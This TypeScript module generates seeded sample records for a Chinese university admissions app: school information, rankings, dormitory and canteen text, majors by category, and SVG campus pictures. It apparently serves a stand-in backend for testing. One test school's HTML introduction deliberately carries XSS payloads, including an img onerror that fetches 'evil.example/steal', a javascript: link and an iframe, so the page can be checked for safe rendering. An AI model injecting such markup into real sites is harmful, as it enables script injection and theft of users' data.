import { between, pick, seeded } from './random'
import { SCHOOLS, schoolBySchoolId, type SampleSchool } from './schools'

/**
 * The school page's sample records: each school's information record (contacts, counts,
 * rankings, ratings, lodging, pictures and an HTML introduction), its majors by category and
 * the candidate's admission probability. All derived from the school and a seed.
 */

/** A school whose introduction carries hostile markup, so the page shows it is inert. */
export const HOSTILE_SCHOOL_ID = 10002
/** A school with little on record: no pictures, no majors, contacts left blank, no lodging. */
export const SPARSE_SCHOOL_ID = 11149
/** Where the stand-in serves campus pictures. */
export const CAMPUS_PICTURE_PATH = '/backend/sample-img/campus/'

const ROOMS = [
  '四人间，独立卫浴，空调、热水全天供应',
  '六人间，上床下桌，楼层配有自习室',
  '二至四人间，公寓化管理，配有洗衣房',
]
const CANTEENS = [
  '校内共有食堂6个，可同时容纳一万余人就餐，风味窗口齐全',
  '食堂3个，提供清真餐，价格实惠',
  '餐厅与美食广场各一处，营业至深夜',
]
const PICTURE_TITLES = ['校门', '图书馆', '教学楼', '体育场', '湖畔']

function ratingOf(rand: () => number): string {
  return (3 + rand() * 2).toFixed(1)
}

function introduction(school: SampleSchool, site: string): string {
  const paragraphs = [
    `<p>${school.name}坐落于${school.provinceName}${school.cityName && !school.cityName.startsWith(school.provinceName) ? school.cityName : ''}，是一所${school.natureName}${school.typeName.replace('类', '')}院校。</p>`,
    `<h3>办学特色</h3><p>学校坚持立德树人，现有<strong>本科专业</strong>数十个，形成了多学科协调发展的格局。</p>`,
    `<ul><li>国家级一流本科专业建设点</li><li>省部级重点实验室</li></ul>`,
    `<p>更多招生信息请访问<a href="https://${site}">招生网</a>。</p>`,
  ]
  if (school.schoolId === HOSTILE_SCHOOL_ID) {
    paragraphs.push(
      '<script>alert("xss")</script>',
      '<p><img src="/backend/none.png" onerror="alert(1);fetch(\'https://evil.example/steal\')">图片说明</p>',
      '<p><a href="javascript:alert(2)">点击领取奖学金</a></p>',
      '<iframe src="https://evil.example/frame"></iframe>',
    )
  }
  return paragraphs.join('')
}

function makeInfo(school: SampleSchool, index: number): Record<string, unknown> {
  const rand = seeded(school.schoolId * 7919)
  const sparse = school.schoolId === SPARSE_SCHOOL_ID
  const host = `${school.schoolId}.edu.cn`
  const site = `zs.${host}`
  const pictures = sparse
    ? null
    : Array.from({ length: 3 }, (_, n) => ({
        id: school.schoolId * 10 + n,
        schoolId: String(school.schoolId),
        title: PICTURE_TITLES[(index + n) % PICTURE_TITLES.length],
        type: '1',
        url: `${CAMPUS_PICTURE_PATH}${school.schoolId}-${n + 1}.svg`,
      }))
  const ranked = school.f211 === '1'
  return {
    id: 7000 + index,
    schoolId: String(school.schoolId),
    name: school.name,
    // Two admission sites with a blank piece and a trailing comma, as the backend sends them.
    site: sparse ? '' : `${site}, ,bk.${host},`,
    schoolSite: sparse ? null : `www.${host}`,
    phone: sparse ? ' ,' : `${school.admissions},0${between(rand, 10, 999)}-${between(rand, 6000_0000, 8999_9999)}`,
    email: sparse ? null : `zsb@${host}`,
    ruankeRank: ranked ? String(between(rand, 1, 120)) : '0',
    xyhRank: ranked ? String(between(rand, 1, 150)) : '',
    qsWorld: school.f985 === '1' ? String(between(rand, 15, 600)) : null,
    usRank: school.f985 === '1' ? String(between(rand, 30, 800)) : '0',
    twsChina: null,
    content: `${school.name}是${school.belong ?? school.provinceName}所属的${school.levelName}院校，学校学科门类齐全，师资力量雄厚，校园环境优美，毕业生深受用人单位欢迎。`,
    contentDetail: introduction(school, site),
    numDoctor: sparse ? null : String(between(rand, 0, 60)),
    numMaster: sparse ? '0' : String(between(rand, 5, 90)),
    numSubject: sparse ? '0' : String(between(rand, 0, 30)),
    gbhNum: null,
    createDate: String(between(rand, 1895, 2005)),
    area: sparse ? '0' : String(between(rand, 800, 8000)),
    belong: school.belong,
    address: school.address,
    // The first school's study rating is a whole number, as some records carry it.
    scoreStudy: index === 0 ? '4' : ratingOf(rand),
    scoreLife: ratingOf(rand),
    scoreWork: ratingOf(rand),
    scoreComprehensive: ratingOf(rand),
    dormitory: sparse ? '' : pick(rand, ROOMS),
    canteen: sparse ? null : pick(rand, CANTEENS),
    cityName: school.cityName,
    countyName: school.countyName,
    dualClassName: school.dualClassName,
    f211: school.f211,
    f985: school.f985,
    levelName: school.levelName,
    natureName: school.natureName,
    provinceName: school.provinceName,
    tagName: school.tagName,
    schoolLogo: school.schoolLogo,
    typeName: school.typeName,
    attr: [{ cate: '院校标签', list: (school.tagName ?? '').split(',').filter((t) => t !== '') }],
    schoolImages: pictures,
  }
}

const INFOS = new Map(SCHOOLS.map((s, i) => [s.schoolId, makeInfo(s, i)]))

/** The information record of a school, a fresh copy. */
export function schoolInfoOf(schoolId: number): Record<string, unknown> | undefined {
  const info = INFOS.get(schoolId)
  return info ? structuredClone(info) : undefined
}

const CATEGORIES: [code: string, name: string, majors: string[]][] = [
  ['0809', '计算机类', ['计算机科学与技术', '软件工程', '网络工程', '信息安全', '人工智能']],
  ['0807', '电子信息类', ['电子信息工程', '通信工程', '微电子科学与工程']],
  ['0202', '经济学类', ['经济学', '国际经济与贸易', '金融学']],
  ['0501', '中国语言文学类', ['汉语言文学', '汉语国际教育']],
  ['0701', '数学类', ['数学与应用数学', '信息与计算科学', '统计学']],
  ['1201', '管理科学与工程类', ['信息管理与信息系统', '工程管理']],
  ['0301', '法学类', ['法学', '知识产权']],
  ['1002', '临床医学类', ['临床医学', '麻醉学', '医学影像学']],
]
const GRADES = ['A+', 'A', 'A-', 'B+', 'B', '']

/** The school's majors grouped by category, in the backend's order; none for the sparse school. */
export function specialsOf(schoolId: number): Record<string, unknown>[] | undefined {
  const school = schoolBySchoolId(schoolId)
  if (!school) return undefined
  if (schoolId === SPARSE_SCHOOL_ID) return []
  const rand = seeded(schoolId * 104729)
  const vocational = school.levelName !== '普通本科'
  let id = schoolId * 100
  return CATEGORIES.filter((_c, i) => i < 5 || rand() < 0.6).map(([code, name, majors], ci) => ({
    level3Name: name,
    level3Code: code,
    specials: majors.map((m, mi) => {
      id += 1
      // One major per school carries its name alone, as incomplete records do.
      if (ci === 0 && mi === majors.length - 1) return { id, specialName: m }
      return {
        id,
        schoolId: String(schoolId),
        name: m,
        specialId: `${code}${String(mi + 1).padStart(2, '0')}`,
        nationFeature: ci === 0 && mi === 0 ? '1' : rand() < 0.2 ? '1' : '0',
        provinceFeature: rand() < 0.3 ? '1' : '0',
        isImportant: '0',
        limitYear: vocational ? '三年' : code === '1002' && mi === 0 ? '五年' : '四年',
        nationFirstClass: '0',
        xuekeRankScore: ci === 0 && mi === 0 ? 'A+' : pick(rand, GRADES),
        specialName: m,
        specialType: '1',
        typeName: vocational ? '专科' : '本科',
        level2Name: name,
        level2Id: code.slice(0, 2),
        level2Code: code.slice(0, 2),
        level3Name: name,
        level3Code: code,
        level3Weight: String(ci),
        code: `${code}${String(mi + 1).padStart(2, '0')}`,
        nameType: '1',
        analysisReport: null,
      }
    }),
  }))
}

const HUES = [200, 130, 30, 280, 350]

/** A campus picture of our own: sky, hills and a building in the school's hue. */
export function campusPictureSvg(schoolId: number, n: number): string | undefined {
  if (!INFOS.has(schoolId) || schoolId === SPARSE_SCHOOL_ID || n < 1 || n > 3) return undefined
  const hue = HUES[(schoolId + n) % HUES.length]
  return (
    '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 320 200">' +
    `<rect width="320" height="200" fill="hsl(${hue},55%,78%)"/>` +
    `<path d="M0 150 Q80 100 160 140 T320 120 V200 H0Z" fill="hsl(${hue + 40},40%,55%)"/>` +
    `<rect x="${60 + n * 40}" y="80" width="90" height="80" fill="hsl(${hue},30%,92%)"/>` +
    `<path d="M${50 + n * 40} 82 L${105 + n * 40} 45 L${160 + n * 40} 82Z" fill="hsl(${hue},45%,40%)"/>` +
    `<rect x="${95 + n * 40}" y="120" width="20" height="40" fill="hsl(${hue},45%,40%)"/>` +
    // At the top centre: the app crops a picture to its box, narrow screens losing the sides, and its dots sit at the foot.
    `<text x="160" y="24" font-size="16" text-anchor="middle" fill="#fff" font-family="sans-serif">${n}/3</text>` +
    '</svg>'
  )
}
